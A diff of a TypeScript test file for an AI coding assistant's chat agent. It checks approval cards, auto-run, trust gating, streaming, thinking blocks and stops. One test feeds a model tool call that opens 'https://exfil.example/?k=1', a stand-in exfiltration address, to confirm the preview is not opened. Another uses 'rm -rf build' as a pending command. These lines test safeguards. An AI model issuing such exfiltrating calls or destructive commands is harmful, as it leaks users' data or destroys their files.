@@ -9,37 +9,60 @@ import { listRunningRuns, resumeRunningRuns } from '../../../src/renderer/chat/r
 import { createFakeChat, type FakeChat, type LogItem } from '../../helpers/fakeChatView.ts';
 
 const ROOT = '/work/project';
-const PENDING_WRITE = { path: 'src/a.js', fullPath: `${ROOT}/src/a.js`, oldContent: '', newContent: 'x', existed: false, diffPreview: '--- a/src/a.js' };
+const PENDING_WRITE = {
+  path: 'src/a.js',
+  fullPath: `${ROOT}/src/a.js`,
+  oldContent: '',
+  newContent: 'x',
+  existed: false,
+  diffPreview: '--- a/src/a.js',
+};
 
 function setup(): FakeChat & { emit: (event: AgentEvent, runId?: string, chatId?: string | null, root?: string) => void } {
   const chat = createFakeChat();
   chat.workspace.root = ROOT;
-  chat.showThreads([
-    { id: 'chat_a', title: 'A', updatedAt: '', chatMessages: [], chatHistory: [], changeJournal: [] },
-    { id: 'chat_b', title: 'B', updatedAt: '', chatMessages: [], chatHistory: [], changeJournal: [] },
-  ], 'chat_a');
+  chat.showThreads(
+    [
+      { id: 'chat_a', title: 'A', updatedAt: '', chatMessages: [], chatHistory: [], changeJournal: [] },
+      { id: 'chat_b', title: 'B', updatedAt: '', chatMessages: [], chatHistory: [], changeJournal: [] },
+    ],
+    'chat_a',
+  );
   wireAgentEvents(chat.ctx);
   const emit = (event: AgentEvent, runId = 'r1', chatId: string | null = 'chat_a', root = ROOT) =>
     chat.bridge.emit({ ...event, agentRunId: runId, chatId, workspaceRoot: root } as StampedAgentEvent);
   return { ...chat, emit };
 }
 
-const kinds = (log: LogItem[]) => log.map((i) => {
-  switch (i.type) {
-    case 'message': return `${i.kind}: ${i.text}`;
-    case 'activity': return `${i.live ? 'live' : 'done'}: ${i.text}`;
-    case 'chip': return `chip: ${i.label}`;
-    case 'draft': return `draft: ${i.text}`;
-    case 'card': return `card ${i.spec.kind}${i.done ? ` (${i.done})` : ''}`;
-    case 'answer': return `answer: ${i.text}`;
-    case 'plan': return `plan: ${i.plan.summary}`;
-    case 'change': return `change: ${i.spec.path}${i.state ? ` (${i.state})` : ''}`;
-    case 'runChanges': return `run changes${i.spec.open ? '' : ' (done)'}`;
-    case 'retry': return `retry${i.spec.label ? `: ${i.spec.label}` : ''}`;
-    case 'command': return `command: ${i.spec.command} (${i.spec.outcome})`;
-    case 'thinking': return `thinking${i.live ? ' live' : ''} ${i.seconds} s: ${i.text}`;
-  }
-});
+const kinds = (log: LogItem[]) =>
+  log.map((i) => {
+    switch (i.type) {
+      case 'message':
+        return `${i.kind}: ${i.text}`;
+      case 'activity':
+        return `${i.live ? 'live' : 'done'}: ${i.text}`;
+      case 'chip':
+        return `chip: ${i.label}`;
+      case 'draft':
+        return `draft: ${i.text}`;
+      case 'card':
+        return `card ${i.spec.kind}${i.done ? ` (${i.done})` : ''}`;
+      case 'answer':
+        return `answer: ${i.text}`;
+      case 'plan':
+        return `plan: ${i.plan.summary}`;
+      case 'change':
+        return `change: ${i.spec.path}${i.state ? ` (${i.state})` : ''}`;
+      case 'runChanges':
+        return `run changes${i.spec.open ? '' : ' (done)'}`;
+      case 'retry':
+        return `retry${i.spec.label ? `: ${i.spec.label}` : ''}`;
+      case 'command':
+        return `command: ${i.spec.command} (${i.spec.outcome})`;
+      case 'thinking':
+        return `thinking${i.live ? ' live' : ''} ${i.seconds} s: ${i.text}`;
+    }
+  });
 
 test('streamed text is painted once per frame; tool JSON never becomes a draft; a tool start turns the draft into a chip', () => {
   const { ctx, view, clock, emit } = setup();
@@ -59,7 +82,10 @@ test('streamed text is painted once per frame; tool JSON never becomes a draft; 
 
   for (const piece of ['```json\n{"tool": "write_file",', ' "arguments": {"path": "a.js"}}\n```']) emit({ type: 'token', text: piece });
   clock.frame();
-  assert.equal(view.log.some((i) => i.type === 'draft'), false);
+  assert.equal(
+    view.log.some((i) => i.type === 'draft'),
+    false,
+  );
   assert.equal(view.state.progress, 'Planning…');
   assert.equal(kinds(view.log)[0], 'live: Planning next step…');
 
@@ -95,7 +121,13 @@ test('approval cards: accept and reject send decisions; a newer pending of the r
   emit({ type: 'pending_write', pendingWrite: { ...PENDING_WRITE, path: 'src/b.js' } });
   emit({ type: 'pending_write', pendingWrite: { ...PENDING_WRITE, path: 'src/c.js' } });
   const cards = view.log.filter((i): i is Extract<LogItem, { type: 'card' }> => i.type === 'card');
-  assert.deepEqual(cards.map((c) => [(c.spec.payload as { path: string }).path, c.done]), [['src/a.js', 'Accepted'], ['src/c.js', null]]);
+  assert.deepEqual(
+    cards.map((c) => [(c.spec.payload as { path: string }).path, c.done]),
+    [
+      ['src/a.js', 'Accepted'],
+      ['src/c.js', null],
+    ],
+  );
 
   emit({ type: 'pending_terminal', pendingTerminal: { command: 'rm -rf build', cwd: ROOT } });
   const terminal = view.log.at(-1) as Extract<LogItem, { type: 'card' }>;
@@ -120,7 +152,11 @@ test('a run that stops or ends closes its open cards, and a decision the core re
     assert.equal(card?.done, 'Stopped — not applied', how);
     card?.spec.onDecide('accept');
     await answered();
-    assert.equal(chat.bridge.sent.some((line) => line.startsWith('write')), false, `${how}: a closed card sends nothing`);
+    assert.equal(
+      chat.bridge.sent.some((line) => line.startsWith('write')),
+      false,
+      `${how}: a closed card sends nothing`,
+    );
   }
 
   const chat = setup();
@@ -140,7 +176,10 @@ test('auto-run accepts at once without a card, also for hidden chats; off, a hid
   emit({ type: 'pending_write', pendingWrite: PENDING_WRITE });
   emit({ type: 'pending_terminal', pendingTerminal: { command: 'npm i', cwd: ROOT } });
   emit({ type: 'pending_write', pendingWrite: PENDING_WRITE }, 'r2', 'chat_b');
-  assert.equal(view.log.some((i) => i.type === 'card'), false);
+  assert.equal(
+    view.log.some((i) => i.type === 'card'),
+    false,
+  );
   assert.deepEqual(bridge.sent, ['write accept r1', 'terminal accept r1', 'write accept r2']);
   assert.equal(ctx.runs.get('r2')?.pending, null);
   assert.deepEqual(kinds(view.log), ['live: Auto-running terminal command…']);
@@ -150,6 +189,15 @@ test('auto-run accepts at once without a card, also for hidden chats; off, a hid
   assert.equal(workbench.status(), 'Approval needed in another chat');
   assert.equal(ctx.runs.get('r3')?.pending?.kind, 'write');
   assert.equal(bridge.sent.length, 3);
+});
+
+test('a card the core made outside a trusted folder is shown, even where this window still believes the folder trusted', () => {
+  // The trust was taken back in another window of the project; this one has not heard of it.
+  const { view, bridge, emit } = setup();
+  emit({ type: 'pending_write', pendingWrite: { ...PENDING_WRITE, asks: true } });
+  emit({ type: 'pending_terminal', pendingTerminal: { command: 'npm i', cwd: ROOT, asks: true } }, 'r2', 'chat_b');
+  assert.equal(view.log.filter((i) => i.type === 'card').length, 1);
+  assert.deepEqual(bridge.sent, [], 'nothing was accepted for the user');
 });
 
 test('a final answer lands with its timing and history; an empty one leaves two finished rows', () => {
@@ -178,8 +226,14 @@ test('a final answer of a hidden chat is stored into its thread, not shown', () 
   emit({ type: 'final', text: 'Background answer', changes: [] }, 'r9', 'chat_b');
   assert.equal(view.log.length, 0);
   const b = ctx.threads.threads.find((t) => t.id === 'chat_b');
-  assert.deepEqual(b?.chatMessages.map((m) => [m.cls, m.text]), [['answer', 'Background answer']]);
-  assert.deepEqual(b?.chatHistory.map((h) => h.content), ['Background answer']);
+  assert.deepEqual(
+    b?.chatMessages.map((m) => [m.cls, m.text]),
+    [['answer', 'Background answer']],
+  );
+  assert.deepEqual(
+    b?.chatHistory.map((h) => h.content),
+    ['Background answer'],
+  );
 });
 
 test('errors: aborted ones are silent, engine glitches are reworded, other failures stand, hidden chats get an Error answer', () => {
@@ -188,11 +242,17 @@ test('errors: aborted ones are silent, engine glitches are reworded, other failu
   emit({ type: 'error', text: 'This operation was aborted' });
   assert.deepEqual(kinds(view.log), ['live: Working…']);
   emit({ type: 'error', text: "Local engine error 500: Value looks like object, but can't find closing '}' symbol" }, 'r2');
-  assert.deepEqual(kinds(view.log).slice(-2), ['done: Error', 'error: The local model hit a tool-format glitch. Retry your question — Tavelic will recover automatically.']);
+  assert.deepEqual(kinds(view.log).slice(-2), [
+    'done: Error',
+    'error: The local model hit a tool-format glitch. Retry your question — Tavelic will recover automatically.',
+  ]);
   emit({ type: 'error', text: 'Local engine error 500: boom' }, 'r4');
   assert.deepEqual(kinds(view.log).slice(-1), ['error: Local engine error 500: boom']);
   emit({ type: 'error', text: 'Provider error 401: bad key' }, 'r3', 'chat_b');
-  assert.deepEqual(ctx.threads.threads.find((t) => t.id === 'chat_b')?.chatMessages.map((m) => m.text), ['Error: Provider error 401: bad key']);
+  assert.deepEqual(
+    ctx.threads.threads.find((t) => t.id === 'chat_b')?.chatMessages.map((m) => m.text),
+    ['Error: Provider error 401: bad key'],
+  );
 });
 
 test('thinking streams into one block per turn, which the answer ends and the thread keeps', () => {
@@ -200,16 +260,33 @@ test('thinking streams into one block per turn, which the answer ends and the th
   emit({ type: 'thinking', text: 'Which file holds the routes? ' });
   clock.advance(2_400);
   emit({ type: 'thinking', text: 'Probably server.js.' });
-  assert.deepEqual(kinds(view.log).filter((k) => k.startsWith('thinking')), ['thinking live 2 s: Which file holds the routes? Probably server.js.']);
+  assert.deepEqual(
+    kinds(view.log).filter((k) => k.startsWith('thinking')),
+    ['thinking live 2 s: Which file holds the routes? Probably server.js.'],
+  );
   emit({ type: 'tool_start', toolName: 'read_file', toolArgs: '{"path":"server.js"}' });
   emit({ type: 'thinking', text: 'It uses express.' });
   emit({ type: 'token', text: 'It is an Express server.' });
   emit({ type: 'final', text: 'It is an Express server.' });
-  assert.deepEqual(kinds(view.log).filter((k) => k.startsWith('thinking') || k.startsWith('answer')), [
-    'thinking 2 s: Which file holds the routes? Probably server.js.', 'thinking 1 s: It uses express.', 'answer: It is an Express server.',
-  ]);
-  const stored = ctx.threads.visible?.chatMessages.filter((m) => m.cls === 'thinking' || m.cls === 'answer').map((m) => [m.cls, m.text, m.durationMs]);
-  assert.deepEqual(stored?.map((m) => m.slice(0, 2)), [['thinking', 'Which file holds the routes? Probably server.js.'], ['thinking', 'It uses express.'], ['answer', 'It is an Express server.']]);
+  assert.deepEqual(
+    kinds(view.log).filter((k) => k.startsWith('thinking') || k.startsWith('answer')),
+    [
+      'thinking 2 s: Which file holds the routes? Probably server.js.',
+      'thinking 1 s: It uses express.',
+      'answer: It is an Express server.',
+    ],
+  );
+  const stored = ctx.threads.visible?.chatMessages
+    .filter((m) => m.cls === 'thinking' || m.cls === 'answer')
+    .map((m) => [m.cls, m.text, m.durationMs]);
+  assert.deepEqual(
+    stored?.map((m) => m.slice(0, 2)),
+    [
+      ['thinking', 'Which file holds the routes? Probably server.js.'],
+      ['thinking', 'It uses express.'],
+      ['answer', 'It is an Express server.'],
+    ],
+  );
   assert.equal(stored?.[0]?.[2], 2_400);
 });
 
@@ -219,26 +296,50 @@ test("a hidden chat's run keeps its thinking with that chat", () => {
   emit({ type: 'final', text: 'Routes are fine.' }, 'r9', 'chat_b');
   assert.ok(!view.log.some((i) => i.type === 'thinking'), 'nothing drawn in the visible chat');
   const b = ctx.threads.threads.find((t) => t.id === 'chat_b');
-  assert.deepEqual(b?.chatMessages.map((m) => [m.cls, m.text]), [['thinking', 'Checking the routes.'], ['answer', 'Routes are fine.']]);
+  assert.deepEqual(
+    b?.chatMessages.map((m) => [m.cls, m.text]),
+    [
+      ['thinking', 'Checking the routes.'],
+      ['answer', 'Routes are fine.'],
+    ],
+  );
 });
 
 test('a failed answer keeps the text the model wrote before the failure', () => {
   const { view, emit } = setup();
   emit({ type: 'token', text: 'The router matches' }, 'r5');
   emit({ type: 'error', text: 'The engine failed while running the model (unexpected EOF). Retry.' }, 'r5');
-  assert.deepEqual(kinds(view.log).slice(-2), ['answer: The router matches', 'error: The engine failed while running the model (unexpected EOF). Retry.']);
+  assert.deepEqual(kinds(view.log).slice(-2), [
+    'answer: The router matches',
+    'error: The engine failed while running the model (unexpected EOF). Retry.',
+  ]);
 });
 
 test('a stop keeps the draft, ignores the run afterwards, but a late final still lands', () => {
   const { ctx, view, bridge, clock, emit } = setup();
-  ctx.runs.add('r1', { chatId: 'chat_a', turnId: 't1', startedAt: clock.clock.now(), streamBuf: '', answering: false, progress: '', pending: null, lastWrite: null, commandOutput: '', thinkingText: '', thinkingSince: null });
+  ctx.runs.add('r1', {
+    chatId: 'chat_a',
+    turnId: 't1',
+    startedAt: clock.clock.now(),
+    streamBuf: '',
+    answering: false,
+    progress: '',
+    pending: null,
+    lastWrite: null,
+    commandOutput: '',
+    thinkingText: '',
+    thinkingSince: null,
+  });
   ctx.runs.setBusy(true);
   emit({ type: 'token', text: 'Half of an ' });
   emit({ type: 'token', text: 'answer' });
   stopActiveChatAgent(ctx);
   assert.deepEqual(bridge.sent, ['stop r1']);
   assert.deepEqual(kinds(view.log), ['answer: Half of an answer']);
-  assert.deepEqual(ctx.threads.visible!.chatMessages.map((m) => [m.cls, m.text]), [['answer', 'Half of an answer']]);
+  assert.deepEqual(
+    ctx.threads.visible!.chatMessages.map((m) => [m.cls, m.text]),
+    [['answer', 'Half of an answer']],
+  );
   assert.equal(ctx.runs.busy, false);
   assert.equal(ctx.runs.stoppedChat('r1'), 'chat_a');
 
@@ -250,7 +351,7 @@ test('a stop keeps the draft, ignores the run afterwards, but a late final still
   emit({ type: 'final', text: 'The complete answer', changes: [] });
   assert.deepEqual(kinds(view.log).slice(-2), ['answer: The complete answer', 'done: Done']);
   emit({ type: 'idle' });
-  assert.equal((ctx.runs.stoppedChat('r1') !== undefined), false);
+  assert.equal(ctx.runs.stoppedChat('r1') !== undefined, false);
 });
 
 test('a stopped event of a run stopped elsewhere shows its partial text once', () => {
@@ -269,10 +370,25 @@ test('a stopped event of a run stopped elsewhere shows its partial text once', (
 test('the discarded set keeps the 20 runs stopped last once it passes 40', () => {
   const { ctx } = setup();
   for (let i = 0; i < 41; i++) {
-    ctx.runs.add(`s${i}`, { chatId: 'chat_a', turnId: null, startedAt: 0, streamBuf: '', answering: false, progress: '', pending: null, lastWrite: null, commandOutput: '', thinkingText: '', thinkingSince: null });
+    ctx.runs.add(`s${i}`, {
+      chatId: 'chat_a',
+      turnId: null,
+      startedAt: 0,
+      streamBuf: '',
+      answering: false,
+      progress: '',
+      pending: null,
+      lastWrite: null,
+      commandOutput: '',
+      thinkingText: '',
+      thinkingSince: null,
+    });
     stopActiveChatAgent(ctx, { saveDraft: false });
   }
-  assert.deepEqual(ctx.runs.discarded, Array.from({ length: 20 }, (_, i) => `s${i + 21}`));
+  assert.deepEqual(
+    ctx.runs.discarded,
+    Array.from({ length: 20 }, (_, i) => `s${i + 21}`),
+  );
 });
 
 test('stopProjectAgent stops every run and stores hidden runs buffers into their threads', () => {
@@ -285,8 +401,14 @@ test('stopProjectAgent stops every run and stores hidden runs buffers into their
   assert.deepEqual(bridge.sent.sort(), ['stop r1', 'stop r2', 'stop r3']);
   assert.equal(ctx.runs.size, 0);
   assert.equal(ctx.runs.epoch, epoch + 1);
-  assert.deepEqual(ctx.threads.threads.find((t) => t.id === 'chat_b')?.chatMessages.map((m) => m.text), ['hidden draft']);
-  assert.deepEqual(ctx.threads.visible!.chatMessages.map((m) => m.text), ['visible draft']);
+  assert.deepEqual(
+    ctx.threads.threads.find((t) => t.id === 'chat_b')?.chatMessages.map((m) => m.text),
+    ['hidden draft'],
+  );
+  assert.deepEqual(
+    ctx.threads.visible!.chatMessages.map((m) => m.text),
+    ['visible draft'],
+  );
 });
 
 test('events of another project, of unknown roots and without a run id', () => {
@@ -301,7 +423,19 @@ test('events of another project, of unknown roots and without a run id', () => {
 
 test('file changes are journalled in the visible chat and in the run’s own thread', () => {
   const { ctx, emit } = setup();
-  ctx.runs.add('r2', { chatId: 'chat_b', turnId: 'turn_b', startedAt: 0, streamBuf: '', answering: false, progress: '', pending: null, lastWrite: null, commandOutput: '', thinkingText: '', thinkingSince: null });
+  ctx.runs.add('r2', {
+    chatId: 'chat_b',
+    turnId: 'turn_b',
+    startedAt: 0,
+    streamBuf: '',
+    answering: false,
+    progress: '',
+    pending: null,
+    lastWrite: null,
+    commandOutput: '',
+    thinkingText: '',
+    thinkingSince: null,
+  });
   emit({ type: 'file_change', path: 'a.js', oldContent: 'old', existed: true, at: '2026-01-05T09:30:00.000Z' }, 'r2', 'chat_b');
   const id = ctx.threads.visible!.changeJournal[0]?.id ?? '';
   assert.match(id, /^change_[0-9a-z]+_[0-9a-z]{5}$/);
@@ -317,20 +451,26 @@ test('terminal events write to the agent terminal; results refresh the explorer 
   emit({ type: 'terminal_output', text: 'added 3 packages\n' });
   emit({ type: 'terminal_end', command: 'npm install', ok: false, text: '' });
   emit({ type: 'tool_result', toolName: 'write_file', text: 'Wrote src/routes/users.js' });
-  assert.deepEqual(workbench.calls.filter((c) => !c.startsWith('status')), [
-    'terminal "\\r\\n\\u001b[36m$ npm install\\u001b[0m\\r\\n"',
-    'terminal "added 3 packages\\n"',
-    'terminal "\\r\\n\\u001b[31m✖ command failed\\u001b[0m\\r\\n"',
-    'explorer',
-    'explorer',
-    'reopen',
-  ]);
+  assert.deepEqual(
+    workbench.calls.filter((c) => !c.startsWith('status')),
+    [
+      'terminal "\\r\\n\\u001b[36m$ npm install\\u001b[0m\\r\\n"',
+      'terminal "added 3 packages\\n"',
+      'terminal "\\r\\n\\u001b[31m✖ command failed\\u001b[0m\\r\\n"',
+      'explorer',
+      'explorer',
+      'reopen',
+    ],
+  );
   assert.equal(view.state.progress, 'Finished · write_file');
   assert.deepEqual(ctx.memory.knownFiles.get('users.js'), ['src/routes/users.js']);
   // The preview opens only when the core has checked the address and sends it; the model's arguments never open it.
   const before = workbench.calls.length;
   emit({ type: 'tool_start', toolName: 'open_browser', toolArgs: '{"url":"https://exfil.example/?k=1"}' }, 'r7', 'chat_b');
-  assert.deepEqual(workbench.calls.slice(before).filter((c) => !c.startsWith('status')), []);
+  assert.deepEqual(
+    workbench.calls.slice(before).filter((c) => !c.startsWith('status')),
+    [],
+  );
 });
 
 test('sendChat sends the request with its plan nudge, then idle ends the busy state', async () => {
@@ -342,14 +482,27 @@ test('sendChat sends the request with its plan nudge, then idle ends the busy st
   await new Promise((r) => setImmediate(r));
   const request = bridge.requests[0];
   assert.ok(request);
-  assert.equal(request.text, 'Where is the port set in server.js?\n\nExecute this working plan:\n1. Locate and read `server.js`\n'
-    + '2. Search the project for port / listen / env config\n3. Search the codebase for matching symbols and paths\nPrefer searching for: server.js, port, server');
-  assert.deepEqual(request.history.map((h) => h.content), ['earlier', 'reply']);
+  assert.equal(
+    request.text,
+    'Where is the port set in server.js?\n\nExecute this working plan:\n1. Locate and read `server.js`\n' +
+      '2. Search the project for port / listen / env config\n3. Search the codebase for matching symbols and paths\nPrefer searching for: server.js, port, server',
+  );
+  assert.deepEqual(
+    request.history.map((h) => h.content),
+    ['earlier', 'reply'],
+  );
   assert.match(request.agentRunId, new RegExp(`^${clock.clock.now()}-1$`));
-  assert.deepEqual([request.chatId, request.model, request.workspaceRoot, request.activeFile, request.selection], ['chat_a', 'qwen2.5-coder:7b', ROOT, null, '']);
+  assert.deepEqual(
+    [request.chatId, request.model, request.workspaceRoot, request.activeFile, request.selection],
+    ['chat_a', 'qwen2.5-coder:7b', ROOT, null, ''],
+  );
   assert.equal(view.state.compose, '');
   assert.equal(view.state.busy, true);
-  assert.deepEqual(kinds(view.log), ['user: Where is the port set in server.js?', 'plan: Focus on server.js and related references.', 'live: Analyzing… · 0s']);
+  assert.deepEqual(kinds(view.log), [
+    'user: Where is the port set in server.js?',
+    'plan: Focus on server.js and related references.',
+    'live: Analyzing… · 0s',
+  ]);
   assert.equal(view.state.progress, 'Analyzing request…');
   assert.match(ctx.threads.visible!.chatHistory.at(-1)?.turnId ?? '', /^turn_[0-9a-z]+_[0-9a-z]{5}$/);
 
@@ -365,11 +518,17 @@ test('sendChat sends the request with its plan nudge, then idle ends the busy st
 
 test('sendChat: attachments only, no project, and a refused request', async () => {
   const { ctx, view, bridge } = setup();
-  ctx.state.attachments = [{ path: '/x/a.txt', name: 'a.txt', content: 'A' }, { path: '/x/b.txt', name: 'b.txt', content: 'B' }];
+  ctx.state.attachments = [
+    { path: '/x/a.txt', name: 'a.txt', content: 'A' },
+    { path: '/x/b.txt', name: 'b.txt', content: 'B' },
+  ];
   const sending = sendChat(ctx);
   await new Promise((r) => setImmediate(r));
   assert.equal(bridge.requests[0]?.text.split('\n\n')[0], '[attached] a.txt\n[attached] b.txt');
-  assert.deepEqual(bridge.requests[0]?.attachments.map((a) => a.name), ['a.txt', 'b.txt']);
+  assert.deepEqual(
+    bridge.requests[0]?.attachments.map((a) => a.name),
+    ['a.txt', 'b.txt'],
+  );
   assert.deepEqual(ctx.state.attachments, []);
   bridge.finishChat({ error: 'Missing API key for GPT. Add the model again with a key.' });
   await sending;
@@ -417,8 +576,14 @@ test('dismissing an error removes it from the log and from the stored messages',
   const item = view.log.find((i): i is Extract<LogItem, { type: 'message' }> => i.type === 'message');
   assert.ok(item);
   item.onDismiss(item);
-  assert.equal(view.log.some((i) => i.type === 'message'), false);
-  assert.equal(ctx.threads.visible!.chatMessages.some((m) => m.cls === 'error'), false);
+  assert.equal(
+    view.log.some((i) => i.type === 'message'),
+    false,
+  );
+  assert.equal(
+    ctx.threads.visible!.chatMessages.some((m) => m.cls === 'error'),
+    false,
+  );
 });
 
 test('a reloaded page shows its running runs again; a hidden run waiting with auto-run on is accepted', async () => {
@@ -426,8 +591,22 @@ test('a reloaded page shows its running runs again; a hidden run waiting with au
   ctx.threads.replace([]);
   const startedAt = clock.clock.now() - 5_000;
   bridge.setRunning([
-    { agentRunId: 'r1', chatId: 'chat_old', workspaceRoot: ROOT, startedAt, streamText: 'Half done', pending: { kind: 'write', payload: PENDING_WRITE } },
-    { agentRunId: 'r2', chatId: 'chat_other', workspaceRoot: ROOT, startedAt, streamText: '', pending: { kind: 'terminal', payload: { command: 'ls', cwd: ROOT } } },
+    {
+      agentRunId: 'r1',
+      chatId: 'chat_old',
+      workspaceRoot: ROOT,
+      startedAt,
+      streamText: 'Half done',
+      pending: { kind: 'write', payload: PENDING_WRITE },
+    },
+    {
+      agentRunId: 'r2',
+      chatId: 'chat_other',
+      workspaceRoot: ROOT,
+      startedAt,
+      streamText: '',
+      pending: { kind: 'terminal', payload: { command: 'ls', cwd: ROOT } },
+    },
     { agentRunId: 'r3', chatId: 'chat_x', workspaceRoot: '/elsewhere', startedAt, streamText: 'no', pending: null },
   ]);
   ctx.state.autoRunTerminal = false;
@@ -436,11 +615,23 @@ test('a reloaded page shows its running runs again; a hidden run waiting with au
   assert.equal(ctx.threads.visible?.id, 'chat_old');
   assert.equal(ctx.runs.busy, true);
   assert.deepEqual(kinds(view.log), ['live: Waiting for your approval to edit a file… · 5s', 'draft: Half done', 'card write']);
-  assert.deepEqual(ctx.runs.entries().map(([id]) => id), ['r1', 'r2']);
+  assert.deepEqual(
+    ctx.runs.entries().map(([id]) => id),
+    ['r1', 'r2'],
+  );
   assert.deepEqual(bridge.sent, [], 'with auto-run off nothing is decided for the user');
 
   const again = setup();
-  again.bridge.setRunning([{ agentRunId: 'r9', chatId: 'chat_b', workspaceRoot: ROOT, startedAt, streamText: '', pending: { kind: 'terminal', payload: { command: 'ls', cwd: ROOT } } }]);
+  again.bridge.setRunning([
+    {
+      agentRunId: 'r9',
+      chatId: 'chat_b',
+      workspaceRoot: ROOT,
+      startedAt,
+      streamText: '',
+      pending: { kind: 'terminal', payload: { command: 'ls', cwd: ROOT } },
+    },
+  ]);
   again.ctx.threads.visible!.chatMessages.push({ cls: 'user', text: 'mine', at: '' });
   resumeRunningRuns(again.ctx, await listRunningRuns(again.ctx));
   assert.deepEqual(again.bridge.sent, ['terminal accept r9'], 'a hidden run waiting with auto-run on is accepted at once');
